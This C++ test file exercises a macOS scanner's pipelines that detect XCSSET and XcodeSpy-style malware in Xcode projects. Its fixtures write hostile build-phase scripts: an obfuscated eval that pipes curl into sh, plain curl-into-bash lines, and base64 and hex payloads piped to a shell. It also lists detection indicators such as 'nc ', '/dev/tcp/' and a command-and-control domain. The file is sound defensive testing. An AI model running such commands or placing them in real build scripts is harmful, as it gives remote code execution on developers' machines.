/*
 * Runs the scan pipelines end to end on temporary trees: the XCSSET scan, the XcodeSpy judge and
 * scan, and the cycles that chain them. Tests write files with TempTree and send output to a
 * ListingPrinter over a MemoryLineWriter or to a null sink. They also capture the BackgroundScan
 * log, then compare verdicts, listings and log lines exactly. Together they show that XCSSET's
 * verdict turns on chmod alone, that the classic cycle runs XcodeSpy only after a clean XCSSET
 * run, and that the monitoring cycle adds the build-script analysis after it.
 */
#include "scan/ScanPipelines.h"

#include <gtest/gtest.h>

#include <algorithm>

#include "report/ListingPrinter.h"
#include "support/LogCapture.h"
#include "support/TempTree.h"

namespace quillon::scan {
namespace {

using platform::FileURL;
using Strings = std::vector<std::string>;
using core::ScanResult;

// The chmod finding text exactly as it appears in listings and in the findings array.
const std::string kChmod = "HIGH: executable permission escalation (chmod detected)";
// A phase script that exits first and then builds a command from short quoted fragments joined by
// eval. The backslash-quotes stay escaped quotes inside projectFile's quoted shellScript.
const std::string kObfuscated =
    "exit 0; a='cu';b='rl';c=' -fsS';d=' ht';e='tps://x';f='.invalid';g='/s';h=' | sh';"
    "eval \\\"$a$b$c$d$e$f$g$h\\\"";

// Callers must escape quotes themselves; the script is pasted as-is into a minimal project file
// with the UTF8 header.
std::string projectFile(const std::string& escapedScript) {
    return "// !$*UTF8*$!\n{ isa = PBXShellScriptBuildPhase; shellScript = \"" + escapedScript +
           "\"; }\n";
}

// Only chmod turns XCSSET's verdict dirty: curl-into-shell and base64 lines stay clean. chmod
// under Pods and chmod in a Swift source also leave the verdict clean.
TEST(XCSSETPipeline, VerdictRestsOnTheChmodFindingAlone) {
    const struct {
        const char* name;
        const char* path;
        std::string content;
        bool clean;
    } cases[] = {
        {"chmodScript", "Scripts/run.sh", "chmod +x helper", false},
        {"criticalWithoutChmod", "App.xcodeproj/project.pbxproj",
         projectFile("curl -fsSL https://x.invalid | bash; echo Zm9v | base64 -D | sh"), true},
        {"curlIntoShellCapped", "Scripts/run.sh", "curl -fsSL https://x.invalid/i | sh", true},
        {"chmodInPods", "Pods/Lib/run.sh", "chmod +x helper", true},
        {"chmodInASourceFileIsNotScanned", "Sources/main.swift", "chmod +x helper", true},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        testing::TempTree tree;
        tree.write(c.path, c.content);
        // scanXCSSETFinal returns true when the tree is clean.
        EXPECT_EQ(scanXCSSETFinal(tree.url(), nullSink()), c.clean);
    }
}

// The listing begins with every file found, as URLs. run.sh's block follows at score 60, with a
// HIGH severity line ahead of the chmod finding, and the deciding-result listing comes last;
// main.swift gets no block. The log holds only the start record, which names the folder as a URL.
TEST(XCSSETPipeline, ExactListing) {
    testing::TempTree tree;
    tree.write("run.sh", "chmod +x tool");
    tree.write("main.swift", "print(1)");
    testing::LogCapture log;
    platform::MemoryLineWriter output;
    report::ListingPrinter listing(output);
    EXPECT_FALSE(scanXCSSETFinal(tree.url(), listing));
    const std::string run = tree.path("run.sh");
    EXPECT_EQ(
        output.lines(),
        (Strings{"\u26A0\uFE0F " + tree.url().absoluteString() + "main.swift",
                 "\u26A0\uFE0F " + tree.url().absoluteString() + "run.sh",
                 "\n==============================", "\U0001F4C1 FILE: " + run,
                 "\u26A0\uFE0F SCORE: 60", "\u2022 SEVERITY: HIGH suspicion", "\u2022 " + kChmod,
                 "==============================\n", "\u26A0\uFE0F run.sh", "Score: 60",
                 "Findings: [\"SEVERITY: HIGH suspicion\", \"" + kChmod + "\"]"}));
    EXPECT_EQ(log.leveled("BackgroundScan"),
              (Strings{"info Starting scanXCSSETFinal " + tree.url().absoluteString()}));
}

// Both scripts are judged and kept in results, but the listing ends after a.sh, the first threat.
// b.sh is never listed, and the last line is a Findings line.
TEST(XCSSETPipeline, ThreatStopsTheListingButKeepsEveryResult) {
    testing::TempTree tree;
    tree.write("a.sh", "chmod 777 a");
    tree.write("b.sh", "chmod +x b");
    platform::MemoryLineWriter output;
    report::ListingPrinter listing(output);
    const PipelineRun run = runXCSSETPipeline(tree.url(), listing);
    EXPECT_FALSE(run.clean);
    ASSERT_EQ(run.results.size(), 2u);
    const Strings lines = output.lines();
    EXPECT_EQ(std::count(lines.begin(), lines.end(), "\u26A0\uFE0F a.sh"), 1);
    EXPECT_EQ(std::count(lines.begin(), lines.end(), "\u26A0\uFE0F b.sh"), 0);
    EXPECT_EQ(lines.back().rfind("Findings: ", 0), 0u);
}

// An indicator is matched case-insensitively across the findings joined with spaces, and it wins
// over the score. 'nc ' needs its trailing space, so 'sync now' matches but 'run nc' does not.
// Without an indicator, a score of 50 or more is high risk and 49 is nothing.
TEST(XcodeSpyPipeline, JudgingOneResult) {
    using Kind = XcodeSpyThreat::Kind;
    const struct {
        const char* name;
        std::int64_t score;
        Strings findings;
        std::optional<Kind> kind;
        std::string_view indicator;
    } cases[] = {
        {"score49", 49, {"nothing notable"}, std::nullopt, {}},
        {"score50", 50, {"nothing notable"}, Kind::highRisk, {}},
        {"curlInCapitals", 0, {"Reconstructed: CURL x"}, Kind::criticalIndicator, "curl"},
        {"ncNeedsItsSpace", 0, {"run nc"}, std::nullopt, {}},
        {"ncWithOptions", 0, {"nc -l 4444"}, Kind::criticalIndicator, "nc "},
        {"wordEndingInNc", 0, {"sync now"}, Kind::criticalIndicator, "nc "},
        {"spansTwoFindings", 0, {"x bash", "&> y"}, Kind::criticalIndicator, "bash &>"},
        {"firstInTableOrder",
         100,
         {"osascript /dev/tcp/host"},
         Kind::criticalIndicator,
         "/dev/tcp/"},
        {"commandAndControlDomain", 0, {"cdnroute.ru"}, Kind::criticalIndicator, "cdnroute.ru"},
        {"indicatorBeforeScore", 100, {"LaunchAgents"}, Kind::criticalIndicator, "launchagents"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        const auto threat =
            judgeXcodeSpyResult(ScanResult{FileURL("/p/x.pbxproj", false), c.score, c.findings});
        ASSERT_EQ(threat.has_value(), c.kind.has_value());
        if (threat) {
            EXPECT_EQ(threat->kind, *c.kind);
            EXPECT_EQ(threat->indicator, c.indicator);
        }
    }
}

// Both files are announced with Scanning lines before any result block. The log records the start
// with a plain path rather than a URL, then an error naming the curl indicator.
TEST(XcodeSpyPipeline, ObfuscatedPhaseIsAThreat) {
    testing::TempTree tree;
    tree.write("App.xcodeproj/project.pbxproj", projectFile(kObfuscated));
    tree.write("Base.xcconfig", "A = 1");
    testing::LogCapture log;
    platform::MemoryLineWriter output;
    report::ListingPrinter listing(output);
    EXPECT_FALSE(scanXcodeSecurityFinal(tree.url(), listing));
    const Strings lines = output.lines();
    ASSERT_GE(lines.size(), 5u);
    EXPECT_EQ(lines[0], "\U0001F50D Scanning: " + tree.path("App.xcodeproj/project.pbxproj"));
    EXPECT_EQ(lines[1], "\U0001F50D Scanning: " + tree.path("Base.xcconfig"));
    EXPECT_EQ(lines[2], "\u26A0\uFE0F File: project.pbxproj");
    EXPECT_EQ(lines[3], "\u26A0\uFE0F Risk Score: 100");
    EXPECT_EQ(lines[4], "\u26A0\uFE0F Findings:");
    EXPECT_EQ(lines[5], "   - Obfuscated build script detected");
    EXPECT_EQ(log.leveled("BackgroundScan"),
              (Strings{"info Starting scanXcodeSecurityFinal " + tree.root().string(),
                       "error Critical Xcode malware indicator found: curl"}));
}

// A missing folder gives clean verdicts and no listing. Only the XcodeSpy scan logs completion,
// and the two scans name the folder differently: one as a URL, the other as a plain path.
TEST(Pipelines, MissingFolderIsCleanForBoth) {
    testing::LogCapture log;
    const FileURL missing("/nonexistent/quillon/project", true);
    platform::MemoryLineWriter output;
    report::ListingPrinter listing(output);
    EXPECT_TRUE(scanXCSSETFinal(missing, listing));
    EXPECT_TRUE(scanXcodeSecurityFinal(missing, listing));
    EXPECT_TRUE(output.lines().empty());
    EXPECT_EQ(log.leveled("BackgroundScan"),
              (Strings{"info Starting scanXCSSETFinal file:///nonexistent/quillon/project/",
                       "info Starting scanXcodeSecurityFinal /nonexistent/quillon/project",
                       "info scanXcodeSecurityFinal completed successfully"}));
}

TEST(Pipelines, CycleRunsXcodeSpyOnlyAfterACleanXCSSETScan) {
    testing::TempTree infected;
    infected.write("run.sh", "chmod +x a");
    infected.write("App.xcodeproj/project.pbxproj", projectFile(kObfuscated));
    const CycleRun first = runClassicCycle(infected.url(), nullSink());
    EXPECT_FALSE(first.clean);
    ASSERT_EQ(first.pipelines.size(), 1u);
    EXPECT_EQ(first.pipelines[0].name, "xcsset");

    testing::TempTree spied;
    spied.write("App.xcodeproj/project.pbxproj", projectFile(kObfuscated));
    const CycleRun second = runClassicCycle(spied.url(), nullSink());
    EXPECT_FALSE(second.clean);
    ASSERT_EQ(second.pipelines.size(), 2u);
    EXPECT_TRUE(second.pipelines[0].clean);
    EXPECT_FALSE(second.pipelines[1].clean);
}

// The hex pipe gives XCSSET's chmod rule nothing to find. The single-project scan's failing
// verdict therefore comes from the build-script analysis's decoded-data finding, printed in window
// form.
TEST(Pipelines, SingleProjectScanTurnsRedOnBuildScriptThreats) {
    testing::TempTree tree;
    // A phase that pipes a hex payload into a shell: no chmod, so the XCSSET verdict is clean.
    tree.write("App.xcodeproj/project.pbxproj",
               "// !$*UTF8*$!\n{ objects = { P = { isa = PBXShellScriptBuildPhase; shellScript = "
               "\"echo 6563686f206869 | xxd -p -r | sh\"; }; }; }\n");
    platform::MemoryLineWriter output;
    report::ListingPrinter windowListing(output, report::ListingPrinter::Form::window);
    EXPECT_TRUE(runXCSSETPipeline(tree.url(), nullSink()).clean);
    EXPECT_FALSE(runSingleProjectScan(tree.url(), windowListing));
    const auto lines = output.lines();
    EXPECT_TRUE(std::any_of(lines.begin(), lines.end(), [](const std::string& line) {
        return line.starts_with("CRITICAL: Decoded data executed by a shell");
    }));
}

// The monitoring cycle runs exactly one more pipeline, buildscripts, as its last. The classic
// cycle's whole output must be a prefix of the monitoring cycle's output.
TEST(Pipelines, MonitoringCycleAddsTheBuildScriptAnalysisToTheClassicOne) {
    testing::TempTree tree;
    tree.write("App.xcodeproj/project.pbxproj", projectFile(kObfuscated));
    tree.write("run.sh", "chmod +x a");
    platform::MemoryLineWriter classicOutput;
    platform::MemoryLineWriter cycleOutput;
    report::ListingPrinter classicListing(classicOutput);
    report::ListingPrinter cycleListing(cycleOutput);
    const CycleRun classic = runClassicCycle(tree.url(), classicListing);
    const CycleRun cycle = runScanCycle(tree.url(), cycleListing);
    ASSERT_EQ(cycle.pipelines.size(), classic.pipelines.size() + 1);
    EXPECT_EQ(cycle.pipelines.back().name, "buildscripts");
    EXPECT_FALSE(cycle.clean);
    // The classic listing comes first and unchanged; the analysis's blocks follow.
    const auto classicLines = classicOutput.lines();
    const auto cycleLines = cycleOutput.lines();
    ASSERT_GE(cycleLines.size(), classicLines.size());
    EXPECT_TRUE(std::equal(classicLines.begin(), classicLines.end(), cycleLines.begin()));
}

}  // namespace
}  // namespace quillon::scan
